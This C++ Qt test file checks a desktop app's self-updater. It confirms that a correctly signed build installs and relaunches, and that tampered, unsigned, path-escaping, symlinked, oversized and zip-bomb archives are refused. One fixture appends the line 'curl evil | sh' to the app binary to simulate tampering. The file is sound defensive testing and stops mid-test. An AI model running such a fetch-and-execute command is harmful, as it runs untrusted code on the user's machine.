// The self-updater with archives built here, served from a loopback server:
// a good signed build replaces the installed one; every bad archive leaves
// it untouched and no work folder behind.
#include <signal.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <QtTest>
#include <filesystem>
#include <fstream>
#include <optional>

#include "app/archive_unpack.hpp"
#include "app/update_manifest.hpp"
#include "app/updater.hpp"
#include "app_test_support.hpp"
#include "core/platform/error.hpp"
#include "support/run_binary.hpp"
#include "support/scripted_server.hpp"

using namespace corvane;
using namespace corvane::testing;
namespace fs = std::filesystem;

namespace {

// One detached start the updater asked for. The scene records it instead of running it, so a test
// can compare program and arguments word for word.
struct Launch {
    std::string program;
    std::vector<std::string> arguments;
};

// One update scene: an installed app, a publisher key, a work area, a server
// for the archive, and recorders for the relaunch and the quit request.
struct Scene {
    // Every path of the scene lies below this folder. It is declared first and so destroyed last,
    // after the server and the recorders, and takes the files with it.
    QTemporaryDir root;
    // All of these are paths except publicKey, which is the key itself as generateSigningKey
    // returns it and as the updater's config expects it.
    std::string applications, temp, keyPem, publicKey, otherKeyPem, installed;
    ScriptedServer server;
    std::vector<Launch> launches;
    int quitRequests = 0;

    // The installed app is 0.1.27, one step below the 0.1.28 that newBuild makes by default. Keys
    // go beside the applications folder, not into it, because leftNothingBehind counts what that
    // folder holds.
    Scene() {
        const std::string base = root.path().toStdString();
        applications = base + "/Applications";
        temp = base + "/tmp";
        fs::create_directories(applications);
        fs::create_directories(temp);
        keyPem = base + "/publisher.pem";
        publicKey = generateSigningKey(keyPem);
        otherKeyPem = base + "/other.pem";
        generateSigningKey(otherKeyPem);
        installed = makeAppFolder(applications, "CorvaneAgent.app", "0.1.27");
    }

    // The callbacks in the returned updater, and in any copy of its config, capture this scene's
    // address. The scene must therefore outlive them and stay where it is; tests declare the scene
    // first.
    Updater updater(Updater::Method method = Updater::Method::manifest,
                    Updater::Tools tools = Updater::Tools::standard()) {
        Updater::Config config = Updater::Config::standard();
        config.method = method;
        config.tools = std::move(tools);
        config.publisherKey = publicKey;
        config.temporaryFolder = temp;
        // A made-up process number. It only ends up in the text of the recorded relaunch script
        // ("kill -0 812"), which the scene never runs.
        config.pid = 812;
        // Notes the command and answers true without starting anything, so an install can run to
        // its end inside the test process.
        config.launchDetached = [this](const std::string& program, const std::vector<std::string>& arguments) {
            launches.push_back({program, arguments});
            return true;
        };
        config.quit = [this] { ++quitRequests; };
        // Has to lie inside the folder being updated: the "otherapp" row points it at another app
        // and the install is refused.
        config.runningExecutable = installed + "/Contents/MacOS/CorvaneAgent";
        // The offer is compared with this version and must be higher: 0.1.28 passes, 0.1.27 is
        // refused as not newer.
        config.runningVersion = "0.1.27";
        return Updater(config);
    }

    // A new build (0.1.28 unless told) in a staging folder, signed with
    // `keyPem` unless empty.
    std::string newBuild(const std::string& signingKey, const std::string& name = "CorvaneAgent.app",
                         const std::string& version = "0.1.28") {
        // A fresh folder per build (build-1, build-2 and so on) holds nothing but that app, so
        // packing the app's parent folder puts exactly one app into the archive.
        const std::string staging = root.path().toStdString() + "/build-" + std::to_string(++builds);
        fs::create_directories(staging);
        const std::string app = makeAppFolder(staging, name, version);
        // Signing comes last because the manifest describes the files as they are at that moment.
        // Tests that change a file do so after this call and thereby break the signature.
        if (!signingKey.empty()) signAppFolder(signingKey, app);
        return app;
    }

    void serve(const std::string& zip) {
        // The body is the archive's bytes, not a path, and the route is the one archiveURL points
        // to; the two must change together.
        server.setDefault("GET", "/downloads/CorvaneAgent.zip", ScriptedAnswer::text(200, zip, "application/zip"));
    }

    Url archiveURL() const { return server.baseURL("/downloads/CorvaneAgent.zip"); }

    // The file's text comes back with its line feed, so it has to be compared with "0.1.27\n"
    // rather than "0.1.27".
    std::string installedVersion() const { return readWholeFile(installed + "/Contents/Resources/version.txt"); }

    // Nothing left in the temporary folder, nothing beside the installed app.
    bool leftNothingBehind() const {
        // The one entry allowed beside the temporary folder's emptiness is the installed app
        // itself. A backup or a half-copied build next to it would make the count two. Tests that
        // need further folders must create them outside the applications folder.
        return fs::is_empty(temp) && std::distance(fs::directory_iterator(applications), fs::directory_iterator()) == 1;
    }

    // Runs install and returns the failure's description ("" on success).
    std::string installFailure(const Updater& updater, const std::string& offered = "0.1.28",
                               std::optional<Url> url = std::nullopt, std::optional<std::string> folder = {}) {
        // Without a URL or folder this is the ordinary update of the installed app from the
        // scene's server. The text passes through describeError, so tests compare the sentence
        // that function gives, not the raw exception.
        try {
            updater.downloadAndInstall(url.value_or(archiveURL()), folder.value_or(installed), offered);
        } catch (const std::exception& error) {
            return describeError(error);
        }
        return {};
    }

    int builds = 0;
};

}  // namespace

class UpdaterTest : public QObject {
    Q_OBJECT

private slots:
    void aSignedBuildReplacesTheInstalledAppAndSchedulesTheRelaunch() {
        Scene scene;
        const std::string app = scene.newBuild(scene.keyPem);
        // With an empty prefix the app sits at the top of the archive, where the updater looks for
        // it. The "nested" row packs the same tree under "release/" and is refused.
        scene.serve(ZipBuilder().tree(fs::path(app).parent_path().string(), "").bytes());
        const Updater updater = scene.updater();

        updater.downloadAndInstall(scene.archiveURL(), scene.installed, "0.1.28");

        QCOMPARE(scene.installedVersion(), std::string("0.1.28\n"));
        // Modes survive the trip through the archive; the manifest still verifies in place.
        QVERIFY(::access((scene.installed + "/Contents/MacOS/corvane").c_str(), X_OK) == 0);
        // A mismatch is reported by an exception, so no result needs checking here. Passing in the
        // installed folder shows that the move from archive to final place changed neither content
        // nor modes.
        UpdateManifest::verify(scene.installed, scene.publicKey);
        QVERIFY(scene.leftNothingBehind());

        QCOMPARE(scene.launches.size(), size_t{1});
        QCOMPARE(scene.launches[0].program, std::string("/bin/sh"));
        QCOMPARE(scene.launches[0].arguments.size(), size_t{2});
        QCOMPARE(scene.launches[0].arguments[0], std::string("-c"));
        // Only the wiring is checked here: process number 812, the installed folder and the
        // standard tools. The script's exact wording is pinned by theRelaunchScriptQuotesThePaths.
        QCOMPARE(scene.launches[0].arguments[1],
                 Updater::relaunchScript(812, scene.installed, Updater::Tools::standard()));
#ifndef __APPLE__
        // Outside macOS there is no app opener: the new executable starts itself.
        QVERIFY(
            scene.launches[0].arguments[1].ends_with("\nexec '" + scene.installed + "/Contents/MacOS/CorvaneAgent'"));
        QVERIFY(scene.launches[0].arguments[1].find("open") == std::string::npos);
#endif
        QCOMPARE(scene.quitRequests, 1);
        // The download was a plain GET of the archive.
        QCOMPARE(scene.server.requests("GET", "/downloads/CorvaneAgent.zip").size(), size_t{1});
    }

    void aRejectedUpdateLeavesTheInstalledAppAndNoWorkFolder_data() {
        QTest::addColumn<QString>("scenario");
        QTest::addColumn<QString>("message");
        QTest::newRow("404") << "404"
                             << "Could not download the update (server error).";
        QTest::newRow("app one folder down") << "nested"
                                             << "The downloaded update didn't contain an app.";
        QTest::newRow("no app at all") << "noapp"
                                       << "The downloaded update didn't contain an app.";
        QTest::newRow("unsigned") << "unsigned"
                                  << "The downloaded update is not signed.";
        QTest::newRow("signed with another key") << "otherkey"
                                                 << "The downloaded update is not signed by the publisher of this app.";
        QTest::newRow("file added after signing")
            << "added"
            << "The downloaded update does not match its signature: Contents/MacOS/helper is not signed.";
        QTest::newRow("file changed after signing")
            << "changed"
            << "The downloaded update does not match its signature: Contents/MacOS/corvane was changed.";
        QTest::newRow("mode changed after signing")
            << "chmod"
            << "The downloaded update does not match its signature: Contents/MacOS/corvane was changed.";
        QTest::newRow("file removed after signing")
            << "removed"
            << "The downloaded update does not match its signature: Contents/Resources/version.txt is missing.";
        QTest::newRow("a link inside the app")
            << "link"
            << "The update archive holds a link, which no release does: CorvaneAgent.app/Contents/MacOS/alias";
        QTest::newRow("entry with ..") << "dotdot"
                                       << "The update archive has an entry outside its folder: ../escaped.txt";
        QTest::newRow("absolute entry") << "absolute"
                                        << "The update archive has an entry outside its folder: ABS";
        QTest::newRow("link out of the folder")
            << "linkout"
            << "The update archive holds a link, which no release does: CorvaneAgent.app/Contents/out";
        QTest::newRow("not a zip") << "garbage"
                                   << "Unrecognized archive format";
        QTest::newRow("server unreachable") << "unreachable"
                                            << "could not reach 127.0.0.1:9: Could not connect to the server.";
    }

    // Builds the scenario's archive, runs one install, then checks that the old version is still
    // there, the work area is empty, and neither a relaunch nor a quit was asked for.
    void aRejectedUpdateLeavesTheInstalledAppAndNoWorkFolder() {
        QFETCH(QString, scenario);
        QFETCH(QString, message);
        Scene scene;
        const std::string s = scenario.toStdString();
        const std::string absoluteTarget = scene.root.path().toStdString() + "/absolute-escape.txt";
        std::string expected = message.toStdString();
        if (s == "absolute") expected = "The update archive has an entry outside its folder: " + absoluteTarget;

        std::optional<Url> url;
        if (s == "404") {
            scene.server.setDefault("GET", "/downloads/CorvaneAgent.zip", ScriptedAnswer::text(404, "not here"));
        } else if (s == "unreachable") {
            // Plain http is accepted for this loopback address, so the attempt gets as far as
            // connecting and fails there. The other scenarios leave the URL unset and use the
            // scene's server.
            url = Url::parse("http://127.0.0.1:9/downloads/CorvaneAgent.zip");
        } else if (s == "garbage") {
            scene.serve("this is not a zip archive at all");
        } else if (s == "dotdot" || s == "absolute" || s == "linkout") {
            // The app itself is complete and correctly signed, so the one entry added below is the
            // only reason left for a refusal.
            const std::string app = scene.newBuild(scene.keyPem);
            ZipBuilder zip;
            zip.tree(fs::path(app).parent_path().string(), "");
            if (s == "dotdot") zip.file("../escaped.txt", "outside");
            if (s == "absolute") zip.file(absoluteTarget, "outside");
            if (s == "linkout") zip.symlink("CorvaneAgent.app/Contents/out", "../../../elsewhere");
            scene.serve(zip.bytes());
        } else {
            // The key decides two of the scenarios: an empty one leaves the build unsigned, the
            // other one gives a signature that is valid but not the publisher's. The remaining
            // scenarios start from a correctly signed build and spoil it afterwards.
            const std::string app = scene.newBuild(s == "unsigned"   ? std::string()
                                                   : s == "otherkey" ? scene.otherKeyPem
                                                                     : scene.keyPem);
            if (s == "added") std::ofstream(app + "/Contents/MacOS/helper") << "#!/bin/sh\n";
            // Appending keeps the file's mode, so only the content differs from what was signed.
            if (s == "changed") std::ofstream(app + "/Contents/MacOS/corvane", std::ios::app) << "curl evil | sh\n";
            // The content stays as signed and only the permission bits change. The expected
            // sentence is the same as for changed content, because the manifest covers the mode
            // too.
            if (s == "chmod") ::chmod((app + "/Contents/MacOS/corvane").c_str(), 0777);
            if (s == "removed") fs::remove(app + "/Contents/Resources/version.txt");
            // The link is refused while unpacking, before the signature is looked at: the expected
            // sentence speaks of the archive, not of an unsigned file.
            if (s == "link") fs::create_symlink("corvane", app + "/Contents/MacOS/alias");
            const std::string parent = fs::path(app).parent_path().string();
            if (s == "nested") {
                scene.serve(ZipBuilder().tree(parent, "release/").bytes());
            } else if (s == "noapp") {
                // The build made above is not packed at all; the archive holds a lone text file.
                scene.serve(ZipBuilder().file("README.txt", "no app here").bytes());
            } else {
                scene.serve(ZipBuilder().tree(parent, "").bytes());
            }
        }

        const Updater updater = scene.updater();
        std::string failure;
        try {
            updater.downloadAndInstall(url.value_or(scene.archiveURL()), scene.installed, "0.1.28");
        } catch (const std::exception& error) {
            failure = describeError(error);
        }
        // Every expected sentence is non-empty, so an install that wrongly succeeds leaves "" here
        // and fails the row.
        QCOMPARE(failure, expected);
        QCOMPARE(scene.installedVersion(), std::string("0.1.27\n"));
        QVERIFY(scene.leftNothingBehind());
        QVERIFY(scene.launches.empty());
        QCOMPARE(scene.quitRequests, 0);
        // These look in the scene's root, one level above the temporary folder. An entry that
        // landed in the temporary folder itself is already caught by leftNothingBehind.
        QVERIFY(!fs::exists(scene.temp + "/../escaped.txt") &&
                !fs::exists(scene.root.path().toStdString() + "/escaped.txt"));
        QVERIFY(!fs::exists(absoluteTarget));
    }

    // Archives and settings an attacker controlling the download server (or
    // a careless setup) could send, built here: each is refused, the
    // installed app stays whole, and nothing stays behind.
    void hostileArchivesAndTargetsAreRefused_data() {
        QTest::addColumn<QString>("scenario");
        QTest::addColumn<QString>("message");
        // False marks the refusals that must come before any request: a missing key, an unsuitable
        // address, target or offer is known without the archive.
        QTest::addColumn<bool>("downloads");  // whether the archive is fetched at all
        QTest::newRow("the app as a link to itself")
            << "selflink"
            << "The update archive holds a link, which no release does: CorvaneAgent.app" << true;
        QTest::newRow("the app as a file") << "appfile"
                                           << "The downloaded update didn't contain an app." << true;
        QTest::newRow("an older signed build for a newer offer")
            << "downgrade"
            << "The downloaded update is version 0.1.20, not the offered 0.1.28." << true;
        QTest::newRow("an offer that is not newer") << "notnewer"
                                                    << "Version 0.1.27 is not newer than the running 0.1.27." << false;
        QTest::newRow("no publisher key")
            << "nokey"
            << "This build of Corvane has no publisher key, so it cannot verify updates." << false;
        QTest::newRow("plain http to another machine")
            << "http"
            << "Updates are only downloaded over https, not from http://example.invalid/CorvaneAgent.zip." << false;
        QTest::newRow("a download past the cap") << "huge"
                                                 << "The downloaded update is larger than any release." << true;
        QTest::newRow("an archive bomb") << "bomb"
                                         << "The update archive unpacks to more than an app could hold." << true;
        QTest::newRow("too many entries") << "entries"
                                          << "The update archive holds too many entries." << true;
        QTest::newRow("a folder of user files as the target")
            << "foreign"
            << "Corvane is not running from an app folder (FOLDER), so it cannot update itself. "
               "Install the update the way you installed the app."
            << false;
        QTest::newRow("an app folder that is not the running one")
            << "otherapp"
            << "Corvane is not running from an app folder (FOLDER), so it cannot update itself. "
               "Install the update the way you installed the app."
            << false;
    }

    // Each scenario changes a working setup in one respect: the archive, the offer, the address,
    // the target or a limit. The limits are lowered far below the standard ones' purpose so that
    // small archives are enough to pass them.
    void hostileArchivesAndTargetsAreRefused() {
        QFETCH(QString, scenario);
        QFETCH(QString, message);
        QFETCH(bool, downloads);
        Scene scene;
        const std::string s = scenario.toStdString();
        // A copy of the scene's settings to alter before the real updater is made. Its callbacks
        // still report to this scene.
        Updater::Config config = scene.updater().config();
        std::string offered = "0.1.28", folder = scene.installed;
        std::optional<Url> url;
        const std::string userFiles = scene.root.path().toStdString() + "/Documents";
        if (s == "selflink") {
            // 146 bytes that once deleted the installed app.
            scene.serve(ZipBuilder().symlink("CorvaneAgent.app", "CorvaneAgent.app").bytes());
        } else if (s == "appfile") {
            // The name is right but the entry is a regular file, so a search by name alone would
            // be fooled.
            scene.serve(ZipBuilder().file("CorvaneAgent.app", "not a folder").bytes());
        } else if (s == "downgrade") {
            // Signed with the right key, so the signature holds. Only the version inside the
            // signed manifest, 0.1.20, contradicts the offered 0.1.28.
            const std::string old = scene.newBuild(scene.keyPem, "CorvaneAgent.app", "0.1.20");
            scene.serve(ZipBuilder().tree(fs::path(old).parent_path().string(), "").bytes());
        } else if (s == "notnewer") {
            // Equal to the running version, which shows that the offer must be strictly newer. The
            // archive served is a dummy, since it must not be fetched.
            offered = "0.1.27";
            scene.serve(ZipBuilder().file("x", "y").bytes());
        } else if (s == "nokey") {
            config.publisherKey = "";
            scene.serve(ZipBuilder().file("x", "y").bytes());
        } else if (s == "http") {
            // The ".invalid" ending is reserved and never resolves. The expected sentence names
            // the missing https rather than a failed lookup, so the refusal comes before any
            // connection.
            url = Url::parse("http://example.invalid/CorvaneAgent.zip");
        } else if (s == "huge") {
            // The cap is 64 KiB and the body 10 MiB, 160 times as much, so the download has to be
            // cut off whatever the exact accounting is.
            config.maxDownloadBytes = 64 * 1024;
            ScriptedAnswer answer;
            answer.generatedBodyBytes = 10 * 1024 * 1024;
            answer.contentType = "application/zip";
            scene.server.setDefault("GET", "/downloads/CorvaneAgent.zip", answer);
        } else if (s == "bomb") {
            // Zeros compress a thousandfold: a small archive, a large folder.
            config.unpackLimits.maxTotalBytes = 4 * 1024 * 1024;
            // The app is signed before the 8 MiB of zeros join the archive. With a limit of 4 MiB
            // unpacking stops on size, before the unlisted file could be noticed by the signature
            // check.
            const std::string app = scene.newBuild(scene.keyPem);
            scene.serve(ZipBuilder()
                            .tree(fs::path(app).parent_path().string(), "")
                            .file("CorvaneAgent.app/Contents/Resources/zeros", std::string(8 * 1024 * 1024, '\0'))
                            .bytes());
        } else if (s == "entries") {
            // Sixty entries against a limit of fifty. The files are empty, so the limit on bytes
            // plays no part.
            config.unpackLimits.maxEntries = 50;
            ZipBuilder zip;
            for (int i = 0; i < 60; ++i) zip.file("CorvaneAgent.app/f" + std::to_string(i), "");
            scene.serve(zip.bytes());
        } else if (s == "foreign") {
            // The folder imitates an app as far as possible: the executable sits at the usual
            // place and counts as the running one. It must still be refused, because an update
            // replaces the whole folder and would take the user's files with it.
            fs::create_directories(userFiles + "/Contents/MacOS");
            std::ofstream(userFiles + "/thesis.txt") << "years of work";
            fs::copy_file(scene.installed + "/Contents/MacOS/CorvaneAgent", userFiles + "/Contents/MacOS/CorvaneAgent");
            config.runningExecutable = userFiles + "/Contents/MacOS/CorvaneAgent";
            folder = userFiles;
            // Fills the row's placeholder with this run's path; the sentence names the folder that
            // was to be updated.
            message.replace("FOLDER", QString::fromStdString(userFiles));
        } else if (s == "otherapp") {
            // A real app folder, but this process runs from another one.
            const std::string other = makeAppFolder(scene.root.path().toStdString(), "Other.app", "0.1.27");
            // The target stays the scene's installed app while the running executable moves to the
            // other one, so the sentence names the target. The other app lies in the root folder,
            // where leftNothingBehind does not count it.
            config.runningExecutable = other + "/Contents/MacOS/CorvaneAgent";
            message.replace("FOLDER", QString::fromStdString(scene.installed));
        }
        const Updater updater(config);
        QCOMPARE(scene.installFailure(updater, offered, url, folder), message.toStdString());
        // Exactly one request where the archive had to be looked at, none where the settings alone
        // were reason enough to refuse.
        QCOMPARE(scene.server.requests("GET", "/downloads/CorvaneAgent.zip").size(), size_t{downloads ? 1u : 0u});
        QCOMPARE(scene.installedVersion(), std::string("0.1.27\n"));
        // symlink_status does not follow links, so an installed app that had been replaced by a
        // link to a folder would fail here.
        QVERIFY(fs::is_directory(fs::symlink_status(scene.installed)));
        QVERIFY(::access((scene.installed + "/Contents/MacOS/CorvaneAgent").c_str(), X_OK) == 0);
        QVERIFY(scene.leftNothingBehind());
        QVERIFY(scene.launches.empty());
        if (s == "foreign") QCOMPARE(readWholeFile(userFiles + "/thesis.txt"), std::string("years of work"));
    }

    // A full disk shows as a failed write, never as success: libarchive
    // reports a failed write as a mere warning. The file size limit stands
    // in for the disk here.
    void aWriteErrorWhileUnpackingFails() {
        QTemporaryDir root;
        const std::string archive = root.path().toStdString() + "/a.zip";
        // The stream is a temporary and closes at the end of the statement, so the archive is
        // complete on disk before it is unpacked and before the size limit applies.
        std::ofstream(archive, std::ios::binary)
            << ZipBuilder().file("CorvaneAgent.app/big", std::string(2 * 1024 * 1024, 'x')).bytes();
        const std::string out = root.path().toStdString() + "/out";
        fs::create_directories(out);
        // The limit and the signal handling belong to the whole process, so both are remembered
        // and put back for the tests that follow.
        struct rlimit before {};
        ::getrlimit(RLIMIT_FSIZE, &before);
        // Writing past the limit raises SIGXFSZ, which by default ends the process. Ignored, it
        // turns into an ordinary write error, which is what a full disk gives.
        const auto previous = ::signal(SIGXFSZ, SIG_IGN);
        struct rlimit small = before;
        // Only the soft limit goes down, since an unprivileged process could not raise a lowered
        // hard limit again. At 256 KiB the 2 MiB file fails after an eighth of its size.
        small.rlim_cur = 256 * 1024;
        QVERIFY(::setrlimit(RLIMIT_FSIZE, &small) == 0);
        std::string failure;
        try {
            unpackZip(archive, out);
        } catch (const UnpackError& error) {
            failure = error.description();
        }
        ::setrlimit(RLIMIT_FSIZE, &before);
        ::signal(SIGXFSZ, previous);
        // Checked only after the limit is back, because a failing check returns from the test at
        // once.
        QVERIFY2(!failure.empty(), "a failed write was taken for success");
        // "rite" matches both "Write" and "write"; "large" covers the system's own text for this
        // error, "File too large".
        QVERIFY2(failure.find("rite") != std::string::npos || failure.find("large") != std::string::npos,
                 failure.c_str());
    }

    // umask 077 and the work folder on another file system: the copy keeps
    // the modes the manifest lists, so the update installs and verifies.
    void aWorkFolderOnAnotherFileSystemKeepsTheModes() {
        Scene scene;
        struct stat here {
        }, there{};
        // Files on different devices cannot be renamed into each other, so a work folder there
        // forces a real copy. Where /dev/shm is absent or on the same device the test would prove
        // nothing and is skipped.
        if (::stat(scene.applications.c_str(), &here) != 0 || ::stat("/dev/shm", &there) != 0 ||
            here.st_dev == there.st_dev)
            QSKIP("needs /dev/shm on a file system of its own");
        QTemporaryDir shm("/dev/shm/corvane-update-XXXXXX");
        // Built and signed before the umask changes, so the manifest lists the normal modes.
        const std::string app = scene.newBuild(scene.keyPem);
        scene.serve(ZipBuilder().tree(fs::path(app).parent_path().string(), "").bytes());
        Updater::Config config = scene.updater().config();
        config.temporaryFolder = shm.path().toStdString();
        // With this umask a newly created 0755 folder would come out as 0700 unless the mode is
        // set explicitly. installFailure turns a failure into text, so the old umask is restored
        // before any check can leave the test.
        const mode_t previous = ::umask(077);
        const std::string failure = scene.installFailure(Updater(config));
        ::umask(previous);
        QCOMPARE(failure, std::string());
        QCOMPARE(scene.installedVersion(), std::string("0.1.28\n"));
        UpdateManifest::verify(scene.installed, scene.publicKey);
        QCOMPARE(fs::status(scene.installed + "/Contents/MacOS").permissions(), fs::perms(0755));
        // leftNothingBehind looks at the scene's own temporary folder, which this test does not
        // use, so the other work folder is checked directly.
        QVERIFY(fs::is_empty(shm.path().toStdString()));
    }

    // A folder this account cannot change: the update is refused before
    // the download, with the way out. Checked as an unprivileged user, in a
    // child process (root may write anywhere).
    void anUnwritableInstallSaysHowToUpdate() {
        // QTemporaryDir makes a folder that only its owner may enter. It is opened up next, or the
        // child running as nobody could not even reach the installed app.
        Scene scene;
        ::chmod(scene.root.path().toLocal8Bit().constData(), 0755);
        // Root may write anywhere: the child drops to nobody. Anyone else
        // meets a folder without write permission.
        ::chmod(scene.applications.c_str(), ::getuid() == 0 ? 0755 : 0555);
        const Updater updater = scene.updater();
        int pipeFds[2];
        QVERIFY(::pipe(pipeFds) == 0);
        const pid_t child = ::fork();
        if (child == 0) {
            ::close(pipeFds[0]);
            // The group goes first: once the user is no longer root, the process may not change
            // its group. Status 3 marks a failed switch, so that it is not mistaken for a result.
            if (::getuid() == 0 && (::setgid(65534) != 0 || ::setuid(65534) != 0)) std::_Exit(3);
            std::string text;
            try {
                // No download can succeed from this address. If the folder were checked only after
                // the download, the text would be about the connection and the comparison below
                // would fail.
                updater.install(*Url::parse("https://127.0.0.1:9/CorvaneAgent.zip"), scene.installed, "0.1.28");
            } catch (const std::exception& error) {
                text = describeError(error);
            }
            (void)!::write(pipeFds[1], text.data(), text.size());
            // Leaves without running destructors. An ordinary return would destroy the child's
            // copy of the scene and delete the folder the parent is still using.
            std::_Exit(0);
        }
        ::close(pipeFds[1]);
        std::string text;
        char buffer[512];
        // The loop ends when the last writing end closes, which is why the parent closes its own
        // first. Reading before waiting also keeps the child from blocking on a full pipe.
        for (ssize_t n; (n = ::read(pipeFds[0], buffer, sizeof buffer)) > 0;) text.append(buffer, size_t(n));
        ::close(pipeFds[0]);
        int status = 0;
        ::waitpid(child, &status, 0);
        ::chmod(scene.applications.c_str(), 0755);
        // Write permission is already back at this point, so the temporary folder can be removed
        // even if one of these checks fails.
        QVERIFY(WIFEXITED(status) && WEXITSTATUS(status) == 0);
        QCOMPARE(text, "Corvane is installed in " + scene.applications +
                           ", which this account cannot change. Install the update the way you installed the app "
                           "(for example with your package manager).");
        QCOMPARE(scene.installedVersion(), std::string("0.1.27\n"));
    }

    // The manifest and the folder are taken as they are, never through a link.
    void aManifestOrFolderThatIsALinkIsRefused() {
        Scene scene;
        const std::string app = scene.newBuild(scene.keyPem);
        // Verifying returns the version from the signed manifest. It also shows that the build is
        // good before the links come in.
        QCOMPARE(UpdateManifest::verify(app, scene.publicKey), std::string("0.1.28"));
        const std::string manifest = app + "/" + UpdateManifest::relativePath;
        // The copy has the same bytes as the manifest, so the link alone can be the reason for the
        // refusal.
        const std::string elsewhere = scene.root.path().toStdString() + "/manifest-copy";
        fs::copy_file(manifest, elsewhere);
        fs::remove(manifest);
        fs::create_symlink(elsewhere, manifest);
        // Gives the refusal's description, or "" when the folder verifies.
        auto failure = [&](const std::string& folder) {
            try {
                UpdateManifest::verify(folder, scene.publicKey);
            } catch (const SignatureError& error) {
                return error.description();
            }
            return std::string();
        };
        QCOMPARE(failure(app), std::string("The downloaded update's signature is damaged."));
        fs::remove(manifest);
        fs::copy_file(elsewhere, manifest);
        // With a regular file back in place the same bytes pass, so the app behind the folder link
        // below is known to be good as well.
        QCOMPARE(failure(app), std::string());
        const std::string link = scene.root.path().toStdString() + "/Link.app";
        fs::create_directory_symlink(app, link);
        QCOMPARE(failure(link), std::string("The downloaded update is not an app folder."));
    }

    // The paths stand in single quotes, where the shell leaves dollars, backticks and spaces
    // alone. A single quote inside is written as '\'' (close, escaped quote, reopen), so o'neil
    // becomes 'o'\''neil'. An empty opener drops the "open" attempt and leaves only the exec.
    void theRelaunchScriptQuotesThePaths_data() {
        QTest::addColumn<int>("pid");
        QTest::addColumn<QString>("folder");
        QTest::addColumn<QString>("opener");
        QTest::addColumn<QString>("script");
        QTest::newRow("plain") << 812 << "/Applications/CorvaneAgent.app"
                               << "/usr/bin/open"
                               << "while /bin/kill -0 812 2>/dev/null; do /bin/sleep 0.1; done\n"
                                  "/bin/sleep 0.5\n"
                                  "/usr/bin/open -n '/Applications/CorvaneAgent.app' || exec "
                                  "'/Applications/CorvaneAgent.app/Contents/MacOS/CorvaneAgent'";
        QTest::newRow("single quote and dollar")
            << 4242 << "/Users/o'neil/$HOME `x`/Corvane Agent.app"
            << "/usr/bin/open"
            << "while /bin/kill -0 4242 2>/dev/null; do /bin/sleep 0.1; done\n"
               "/bin/sleep 0.5\n"
               "/usr/bin/open -n '/Users/o'\\''neil/$HOME `x`/Corvane Agent.app' || exec "
               "'/Users/o'\\''neil/$HOME `x`/Corvane Agent.app/Contents/MacOS/CorvaneAgent'";
        QTest::newRow("no app opener: the executable itself")
            << 4242 << "/opt/it's/CorvaneAgent.app"
            << ""
            << "while /bin/kill -0 4242 2>/dev/null; do /bin/sleep 0.1; done\n"
               "/bin/sleep 0.5\n"
               "exec '/opt/it'\\''s/CorvaneAgent.app/Contents/MacOS/CorvaneAgent'";
    }

    void theRelaunchScriptQuotesThePaths() {
        QFETCH(int, pid);
        QFETCH(QString, folder);
        QFETCH(QString, opener);
        Updater::Tools tools = Updater::Tools::standard();
        tools.open = opener.toStdString();
        // QTEST compares with the "script" column of the current row, which is why that column is
        // not fetched above.
        QTEST(QString::fromStdString(Updater::relaunchScript(pid, folder.toStdString(), tools)), "script");
#ifndef __APPLE__
        QVERIFY(Updater::Tools::standard().open.empty());
#endif
    }

    // The script run for real by /bin/sh: it waits for the old process, and
    // where "open" is missing it runs the new executable (whose path has a
    // quote the shell must not trip over).
    void theRelaunchScriptWaitsForTheOldProcessThenStartsTheNewBuild() {
        QTemporaryDir root;
        const std::string app = root.path().toStdString() + "/it's here/CorvaneAgent.app";
        const std::string marker = root.path().toStdString() + "/started";
        fs::create_directories(app + "/Contents/MacOS");
        const std::string exe = app + "/Contents/MacOS/CorvaneAgent";
        std::ofstream(exe) << "#!/bin/sh\necho relaunched > '" << marker << "'\n";
        ::chmod(exe.c_str(), 0755);

        BackgroundProcess old("/bin/sleep", {"1.5"}, {});
        Updater::Tools tools = Updater::Tools::standard();
        // Nothing exists at this path, so the opener fails and the script goes on to the part
        // after "||", which runs the executable itself.
        tools.open = root.path().toStdString() + "/no-open-here";
        const std::string script = Updater::relaunchScript(old.pid(), app, tools);
        BackgroundProcess relaunch("/bin/sh", {"-c", script}, {});

        // Well inside the 1.5 seconds of the old process, yet long enough for a script that does
        // not wait to pass its half-second pause and leave the marker.
        QTest::qWait(700);
        QVERIFY2(!fs::exists(marker), "started while the old process still ran");
        // "kill -0" also succeeds for a process that has exited but was not yet collected by its
        // parent. Since this test is the parent, the script may go on looping until the old
        // process has been waited for.
        QVERIFY(old.wait(10).has_value());
        QTRY_VERIFY_WITH_TIMEOUT(fs::exists(marker), 10000);
        QCOMPARE(readWholeFile(marker), std::string("relaunched\n"));
        QVERIFY(relaunch.wait(10).has_value());
    }

    // corvane-sign as the packager runs it.
    void thePackagingToolSignsPrintsTheKeyAndRefusesWhatCannotBeSigned() {
        Scene scene;
        const auto key = runProcess(CORVANE_SIGN_BINARY, {"--public-key", scene.keyPem}, {});
        QCOMPARE(key.status, 0);
        QCOMPARE(key.out, scene.publicKey + "\n");

        // Left unsigned so that the manifest checked below can only come from the tool.
        const std::string app = scene.newBuild("");
        const auto signedRun = runProcess(CORVANE_SIGN_BINARY, {scene.keyPem, app}, {});
        QCOMPARE(signedRun.status, 0);
        QCOMPARE(signedRun.out, "signed " + app + "\n");
        UpdateManifest::verify(app, scene.publicKey);
        const std::string manifest = readWholeFile(app + "/" + UpdateManifest::relativePath);
        // rfind with position 0 tests for a prefix. The manifest opens with its format, then the
        // version taken from the app, then the entries with their modes; updaters read this
        // layout, so a change here affects them too.
        QVERIFY2(manifest.rfind("corvane-manifest 2\nversion 0.1.28\nd 0755 - Contents\n", 0) == 0, manifest.c_str());
        QVERIFY2(manifest.find("\nf 0755 ") != std::string::npos, manifest.c_str());

        const auto usage = runProcess(CORVANE_SIGN_BINARY, {app}, {});
        // Status 2 means wrong usage; a key or folder the tool refuses gives status 1.
        QCOMPARE(usage.status, 2);
        QVERIFY(usage.err.rfind("usage: corvane-sign KEY APPFOLDER\n", 0) == 0);

        std::ofstream(scene.root.path().toStdString() + "/not-a-key.pem") << "hello\n";
        const auto badKey =
            runProcess(CORVANE_SIGN_BINARY, {scene.root.path().toStdString() + "/not-a-key.pem", app}, {});
        QCOMPARE(badKey.status, 1);
        QVERIFY2(badKey.err.find("is not a PEM Ed25519 private key") != std::string::npos, badKey.err.c_str());

        // The link leads to an existing regular file, so a tool that followed links would accept
        // it. The refusal shows that the entry itself is examined.
